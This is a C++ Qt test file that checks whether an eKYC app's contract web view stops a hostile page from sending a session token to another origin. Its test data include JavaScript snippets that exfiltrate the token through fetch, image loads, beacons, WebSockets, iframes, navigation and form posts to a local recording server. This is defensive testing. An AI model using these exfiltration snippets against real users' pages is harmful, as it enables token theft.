#include "contract_test_view.h"
#include "driver/screen_names.h"
#include "ekyc/key_value_store.h"
#include "shell/ekyc_module.h"
#include "shell/module_qml.h"
#include "shell/routes.h"
#include "step_four/contract/contract_origin.h"
#include "support/fake_camera.h"
#include "support/quick_fixture.h"
#include "support/recording_server.h"
#include "support/recording_shell.h"
#include "support/web_engine_test_main.h"

#include <QQuickItem>
#include <QtQml/qqmlextensionplugin.h>

#include <httplib.h>

#include <atomic>
#include <thread>

Q_IMPORT_QML_PLUGIN(EKycPlugin)

using namespace ekyc;

namespace {

using namespace ScreenNames;

// What Qt WebView (Qt 6.4, WebEngine underneath on Linux) does with a way out: it has no request
// interceptor, and it reports the start of a load of the page only when no other is under way.
enum WebViewCopes {
    Refused,     // as with WebEngine
    NotSeen,     // a request the page makes itself: nothing reports it
    SeenTooLate, // a load the page starts while it still loads: reported once it has ended elsewhere
};

// Why a way out leaves with Qt WebView, as docs/contract.md says it.
const char *whyItLeaves(WebViewCopes copes)
{
    return copes == NotSeen ? "Qt WebView has no request interceptor: a request the page makes itself to another "
                              "origin is not refused (docs/contract.md)"
                            : "Qt WebView reports a load the page starts while it is still loading only once it has "
                              "ended: the request has left (docs/contract.md)";
}

const QString token = QStringLiteral("eyJhbGciOiJIUzI1NiJ9.eyJzdWIiOiIwOTEyMzQ1Njc4In0.aG9zdGlsZV9wYWdl");

// The onboarding service on loopback, serving a hostile contract page: its script reads the token
// from the page's own address and runs `script` with it (`token`, and `outside`, the other
// origin's base URL). A request for "/tried" says the page has made its attempt.
class HostileService {
public:
    HostileService(const QString &outside, const QString &script)
    {
        const std::string page =
            "<!DOCTYPE html><html><body style=\"margin:0\">"
            "<a id=\"out\" href=\"" +
            outside.toStdString() +
            "link\" style=\"display:block;width:100vw;height:100vh;background:#00B74F\">Điều khoản</a>"
            "<script>const token = new URLSearchParams(location.search).get('token');"
            "const outside = '" +
            outside.toStdString() +
            "';"
            "function tried() { fetch('/tried'); }" +
            script.toStdString() + "</script></body></html>";
        m_server.Get("/contract", [this, page](const httplib::Request &, httplib::Response &response) {
            ++m_contractRequests;
            response.set_content(page, "text/html; charset=utf-8");
        });
        m_server.Get("/tried", [this](const httplib::Request &, httplib::Response &response) {
            m_tried = true;
            response.set_content("", "text/plain");
        });
        m_port = m_server.bind_to_any_port("127.0.0.1");
        m_thread = std::thread([this] { m_server.listen_after_bind(); });
    }
    ~HostileService()
    {
        m_server.stop();
        m_thread.join();
    }
    QString baseUrl() const { return QStringLiteral("http://127.0.0.1:%1/").arg(m_port); }
    bool tried() const { return m_tried; }
    int contractRequests() const { return m_contractRequests; }

private:
    httplib::Server m_server;
    std::atomic<bool> m_tried = false;
    std::atomic<int> m_contractRequests = 0;
    int m_port = 0;
    std::thread m_thread;
};

ModuleSettings settingsWith(const QString &baseUrl)
{
    ModuleSettings settings;
    settings.baseUrl = baseUrl;
    return settings;
}

// The contract screen of the real module, whose links go to a recording opener.
struct ConfinementFixture {
    explicit ConfinementFixture(const QString &baseUrl)
        : module(
              settingsWith(baseUrl), store, host, [](Screen::Id) { return QUrl(QStringLiteral("qrc:/x")); }, nullptr,
              ModuleFacilities{.links = &links})
    {
        store.write(QStringLiteral("JWT"), token);
        installModule(quick.engine(), module);
        module.start({});
        module.navigator().open(Routes::screen(Screen::Id::EKycStepFourConfirm));
        module.navigator().open(Routes::screen(Screen::Id::EKycContract));
    }

    bool load()
    {
        return quick.load(QUrl(QStringLiteral("qrc:/EKyc/step_four/EKycContract.qml")), contractTestView()) &&
               quick.driver().settle();
    }
    QQuickItem *webView() const { return quick.find(Contract::webView); }
    ContractPage *page() const { return quick.root()->findChild<ContractPage *>(); }
    bool showsTheContract(const QString &baseUrl) const
    {
        return webView() && !webView()->property("loading").toBool() &&
               webView()->property("url").toUrl() == QUrl(baseUrl + u"contract?token="_qs + token);
    }

    MemoryKeyValueStore store;
    RecordingHostChannel host;
    RecordingLinkOpener links;
    EKycModule module;
    QuickFixture quick;
};

} // namespace

Q_DECLARE_METATYPE(WebViewCopes)

class ContractConfinementTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void origin_data()
    {
        QTest::addColumn<QString>("baseUrl");
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("inside");
        QTest::newRow("the page") << u"https://svc.example/api/"_qs << u"https://svc.example/api/contract?token=a"_qs
                                  << true;
        QTest::newRow("another path") << u"https://svc.example/api/"_qs << u"https://svc.example/img/logo.png"_qs
                                      << true;
        QTest::newRow("default port written out")
            << u"https://svc.example/"_qs << u"https://svc.example:443/x"_qs << true;
        QTest::newRow("host in capitals") << u"https://svc.example/"_qs << u"https://SVC.Example/x"_qs << true;
        QTest::newRow("another port") << u"http://127.0.0.1:8080/"_qs << u"http://127.0.0.1:8081/x"_qs << false;
        QTest::newRow("another scheme") << u"https://svc.example/"_qs << u"http://svc.example/x"_qs << false;
        QTest::newRow("a sub-domain") << u"https://svc.example/"_qs << u"https://cdn.svc.example/x"_qs << false;
        QTest::newRow("the host as user name")
            << u"https://svc.example/"_qs << u"https://svc.example@evil.example/"_qs << false;
        QTest::newRow("a socket to the host") << u"https://svc.example/"_qs << u"wss://svc.example/x"_qs << false;
        QTest::newRow("data") << u"https://svc.example/"_qs << u"data:text/html,x"_qs << false;
        QTest::newRow("no base") << QString() << u"https://svc.example/"_qs << false;
    }

    void origin()
    {
        QFETCH(QString, baseUrl);
        QFETCH(QString, url);
        QFETCH(bool, inside);
        QCOMPARE(ContractOrigin(QUrl(baseUrl)).contains(QUrl(url)), inside);
    }

    // Every way a page has of sending what it read from its address to another origin, tried by a
    // page that then says so: nothing arrives there, and the box still shows the contract.
    void nothingLeavesForAnotherOrigin_data()
    {
        QTest::addColumn<QString>("script");
        QTest::addColumn<WebViewCopes>("webView");
        // What reaches the other origin when it leaves ("<token>" for the token): answered there,
        // so that what the view does next shows.
        QTest::addColumn<QByteArrayList>("leaving");
        QTest::newRow("fetch") << u"fetch(outside + 'fetch?t=' + token, {mode: 'no-cors'}).finally(tried);"_qs
                               << NotSeen << QByteArrayList{"GET /fetch?t=<token>"};
        QTest::newRow("image") << u"const image = new Image(); image.onload = image.onerror = tried;"
                                  "image.src = outside + 'image?t=' + token;"_qs
                               << NotSeen << QByteArrayList{"GET /image?t=<token>"};
        QTest::newRow("beacon") << u"navigator.sendBeacon(outside + 'beacon', token); tried();"_qs << NotSeen
                                << QByteArrayList{"POST /beacon"};
        QTest::newRow("socket") << u"const socket = new WebSocket(outside.replace('http', 'ws') + 'socket?t=' + token);"
                                   "socket.onerror = socket.onopen = tried;"_qs
                                << NotSeen << QByteArrayList{"GET /socket?t=<token>"};
        QTest::newRow("iframe") << u"const frame = document.createElement('iframe');"
                                   "frame.src = outside + 'frame?t=' + token; document.body.appendChild(frame);"
                                   "setTimeout(tried, 1000);"_qs
                                << NotSeen << QByteArrayList{"GET /frame?t=<token>"};
        // The page stays only when its navigation is refused; it says so once it has had time to leave.
        // A page shown elsewhere asks that origin for its icon too.
        QTest::newRow("top navigation") << u"location.href = outside + 'top?t=' + token; setTimeout(tried, 1000);"_qs
                                        << SeenTooLate << QByteArrayList{"GET /top?t=<token>", "GET /favicon.ico"};
        QTest::newRow("pop-up") << u"window.open(outside + 'popup?t=' + token); setTimeout(tried, 1000);"_qs << Refused
                                << QByteArrayList{};
        QTest::newRow("form post") << u"const form = document.createElement('form'); form.method = 'post';"
                                      "form.action = outside + 'form'; const field = document.createElement('input');"
                                      "field.name = 't'; field.value = token; form.appendChild(field);"
                                      "document.body.appendChild(form); form.submit(); setTimeout(tried, 1000);"_qs
                                   << SeenTooLate << QByteArrayList{"POST /form", "GET /favicon.ico"};
        QTest::newRow("a link clicked by the script")
            << u"document.getElementById('out').click(); setTimeout(tried, 1000);"_qs << SeenTooLate
            << QByteArrayList{"GET /link", "GET /favicon.ico"};
    }

    void nothingLeavesForAnotherOrigin()
    {
        QFETCH(QString, script);
        QFETCH(WebViewCopes, webView);
        QFETCH(QByteArrayList, leaving);
        const WebViewCopes copes = contractTestViewIsWebView() ? webView : Refused;
        RecordingServer outside;
        QVERIFY(outside.isListening());
        if (copes != Refused) {
            for (const QByteArray &request : std::as_const(leaving)) {
                const QByteArrayList parts = request.split(' ');
                outside.serve(parts[0], QByteArray(parts[1]).replace("<token>", token.toLatin1()), {200, {}});
            }
        }
        HostileService service(outside.baseUrl(), script);
        ConfinementFixture f(service.baseUrl());
        QVERIFY(f.load());
        if (copes == SeenTooLate) {
            // The page is gone before it can say it tried. The view learns of it once the load has
            // ended elsewhere and shows the contract again, which the page then leaves again.
            QTRY_VERIFY_WITH_TIMEOUT(service.contractRequests() > 1, 60000);
            // Shown again once, then given up: a page that leaves on every load is not loaded
            // again and again, its token sent out each time.
            QTRY_VERIFY_WITH_TIMEOUT(f.page()->isAbandoned(), 60000);
            QCOMPARE(service.contractRequests(), 2);
        } else {
            QTRY_VERIFY_WITH_TIMEOUT(service.tried(), 60000);
            QTRY_VERIFY_WITH_TIMEOUT(f.showsTheContract(service.baseUrl()), 30000);
        }
        if (copes != Refused) {
            // A request the page has made may still be on its way: given a bounded time to arrive.
            // Whether it did is what the comparison below says.
            static_cast<void>(QTest::qWaitFor([&] { return !outside.requests().isEmpty(); }, 30000));
            QEXPECT_FAIL(QTest::currentDataTag(), whyItLeaves(copes), Continue);
        }
        QCOMPARE(outside.requests().size(), 0);
        if (copes == SeenTooLate) {
            QEXPECT_FAIL(QTest::currentDataTag(),
                         "Qt WebView reports no start of a load the page starts while it is still loading, so "
                         "the view cannot stop it (docs/contract.md)",
                         Continue);
            QVERIFY(f.page()->refusedLoads() > 0);
        }
        QVERIFY(f.links.launched.isEmpty());
    }

    // A tap on a link to another origin hands the link to the system's browser, once; the box
    // keeps the contract and the other origin gets nothing from the box itself.
    void aTappedLinkGoesToTheBrowserOnce()
    {
        RecordingServer outside;
        QVERIFY(outside.isListening());
        const bool withWebView = contractTestViewIsWebView();
        if (withWebView) {
            // What may leave before Qt WebView stops the load is answered, so that what follows shows.
            outside.serve("GET", "/link", {200, {}});
            outside.serve("GET", "/favicon.ico", {200, {}});
        }
        HostileService service(outside.baseUrl(), u"tried();"_qs);
        ConfinementFixture f(service.baseUrl());
        QVERIFY(f.load());
        QTRY_VERIFY_WITH_TIMEOUT(service.tried(), 60000);
        QTRY_VERIFY_WITH_TIMEOUT(f.showsTheContract(service.baseUrl()), 30000);

        QQuickItem *box = f.quick.find(Contract::box);
        QTest::mouseClick(&f.quick.window(), Qt::LeftButton, Qt::NoModifier,
                          box->mapToScene(QPointF(box->width() / 2, box->height() / 2)).toPoint());
        QTRY_COMPARE_WITH_TIMEOUT(f.links.launched.size(), 1, 30000);
        QCOMPARE(f.links.launched.first(), QUrl(outside.baseUrl() + u"link"_qs));
        QTRY_VERIFY_WITH_TIMEOUT(f.showsTheContract(service.baseUrl()), 30000);
        // Qt WebView reports the start of a load a turn of the event loop after it began, and the
        // view stops it then: its request may or may not have left by that time (docs/contract.md).
        if (!withWebView)
            QCOMPARE(outside.requests().size(), 0);
        QCOMPARE(f.links.launched.size(), 1);
    }
};

EKYC_WEB_ENGINE_TEST_MAIN(ContractConfinementTest)
#include "tst_contract_confinement.moc"
